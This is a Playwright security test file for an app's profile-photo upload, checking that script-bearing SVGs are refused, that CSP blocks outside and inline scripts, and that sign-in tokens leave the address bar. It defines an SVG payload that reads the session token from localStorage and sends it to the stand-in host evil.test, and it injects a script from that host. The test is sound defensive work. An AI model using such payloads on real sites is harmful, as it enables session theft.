import { expect, test, type Page } from '@playwright/test';

import { CUSTOMER_EMAIL, collectPageErrors, signIn, snap, startSignedIn, SESSION_TOKEN_KEY } from './helpers';
import { clearRequestLog, readRequestLog } from './sandbox';

const SCRIPTED_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">
<script>window.parent.__stolen = localStorage.getItem('${SESSION_TOKEN_KEY}');
fetch('https://evil.test/steal?t=' + window.parent.__stolen);</script></svg>`;
const PNG_HEX = '89504e470d0a1a0a0000000d4948445200000001000000010806000000';

interface Upload {
  status: number;
  body: { errors?: unknown; url?: string };
}

/**
 * The profile picture upload as the app's REST operation sends it: from the app page, with the signed-in
 * session, a multipart body with "target", "target_id" and the file under "files".
 */
function uploadFromPage(page: Page, userId: string, file: { text?: string; hex?: string; type: string; name: string }) {
  return page.evaluate(
    async ({ userId, file, key }): Promise<Upload> => {
      const bytes = file.hex
        ? new Uint8Array(file.hex.match(/../g)!.map((pair) => parseInt(pair, 16)))
        : new TextEncoder().encode(file.text ?? '');
      const form = new FormData();
      form.append('target', 'user');
      form.append('target_id', userId);
      form.append('files', new Blob([bytes], { type: file.type }), file.name);
      const reply = await fetch(`/media/user_${userId}`, {
        method: 'PATCH',
        headers: { Authorization: `Bearer ${localStorage.getItem(key) ?? ''}` },
        body: form,
      });
      return { status: reply.status, body: (await reply.json()) as Upload['body'] };
    },
    { userId, file, key: SESSION_TOKEN_KEY },
  );
}

test('a script-bearing SVG is refused as a profile photo, and no script of another origin runs on the app page', async ({
  page,
  request,
}) => {
  const errors = collectPageErrors(page);
  // Were any of it to run, the attacker's host would answer with a script of its own.
  const reachedEvil: string[] = [];
  await page.route('https://evil.test/**', (route) => {
    reachedEvil.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__evil = true;' });
  });
  const { token, userId } = await signIn(request, CUSTOMER_EMAIL);
  await clearRequestLog(request);
  await startSignedIn(page, token);
  await expect(page.getByTestId('customer-tab-bar')).toBeVisible({ timeout: 20_000 });

  const appPage = await request.get('/');
  const policy = appPage.headers()['content-security-policy'] ?? '';
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("frame-ancestors 'none'");
  expect(appPage.headers()['x-content-type-options']).toBe('nosniff');

  // The SVG is refused whatever type it claims; nothing of it is stored or served.
  for (const type of ['image/svg+xml', 'image/png']) {
    const refused = await uploadFromPage(page, userId, { text: SCRIPTED_SVG, type, name: 'me.svg' });
    expect(refused).toEqual({ status: 400, body: expect.objectContaining({ errors: { files: 'not_image' } }) });
  }
  const uploads = (await readRequestLog(request)).filter((entry) => entry.path === `/media/user_${userId}`);
  expect(uploads.map((entry) => entry.status)).toEqual([400, 400]);
  const profile = await request.get(`/users/${userId}`, { headers: { authorization: `Bearer ${token}` } });
  expect(JSON.stringify(await profile.json())).not.toContain('.svg');

  // A real picture is taken, and served so that no browser runs or sniffs it.
  const taken = await uploadFromPage(page, userId, { hex: PNG_HEX, type: 'image/png', name: 'me.png' });
  expect(taken.status).toBe(200);
  const served = await request.get(taken.body.url ?? '');
  expect(served.headers()['content-type']).toBe('image/png');
  expect(served.headers()['x-content-type-options']).toBe('nosniff');
  expect(served.headers()['content-security-policy']).toBe('sandbox');

  // Markup that slipped into the page cannot bring in a script of another origin, nor run inline code.
  const blocked = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => violations.push(event.blockedURI));
    const outside = document.createElement('script');
    outside.src = 'https://evil.test/payload.js';
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = true;';
    document.body.append(outside, inline);
    await new Promise((resolve) => setTimeout(resolve, 500));
    const flags = window as unknown as { __evil?: boolean; __inline?: boolean; __stolen?: string };
    return { violations, evil: flags.__evil, inline: flags.__inline, stolen: flags.__stolen };
  });
  expect(blocked.evil).toBeUndefined();
  expect(blocked.inline).toBeUndefined();
  expect(blocked.stolen).toBeUndefined();
  expect(blocked.violations).toEqual(expect.arrayContaining(['https://evil.test/payload.js', 'inline']));

  expect(reachedEvil).toEqual([]);
  expect(errors).toEqual([]);

  // The served picture itself, opened as a page, is sandboxed: an opaque origin without the app's storage.
  await page.goto(taken.body.url ?? '');
  const storage = await page.evaluate(() => {
    try {
      return `readable (${window.localStorage.length})`;
    } catch {
      return 'out of reach';
    }
  });
  expect(storage).toBe('out of reach');
  await page.goto('/');
  await expect(page.getByTestId('customer-tab-bar')).toBeVisible({ timeout: 20_000 });
  await snap(page, 'hardening-app-page-after-refused-svg');
});

test('a sign-in link keeps its token out of the address bar once the app has read it', async ({ page }) => {
  const errors = collectPageErrors(page);
  await page.goto('/authentication?token=reset-secret-1&onboarding=qrCode');
  await expect.poll(() => page.url(), { timeout: 20_000 }).not.toContain('reset-secret-1');
  expect(page.url()).toContain('/authentication');
  expect(errors).toEqual([]);
  await snap(page, 'hardening-sign-in-link');
});
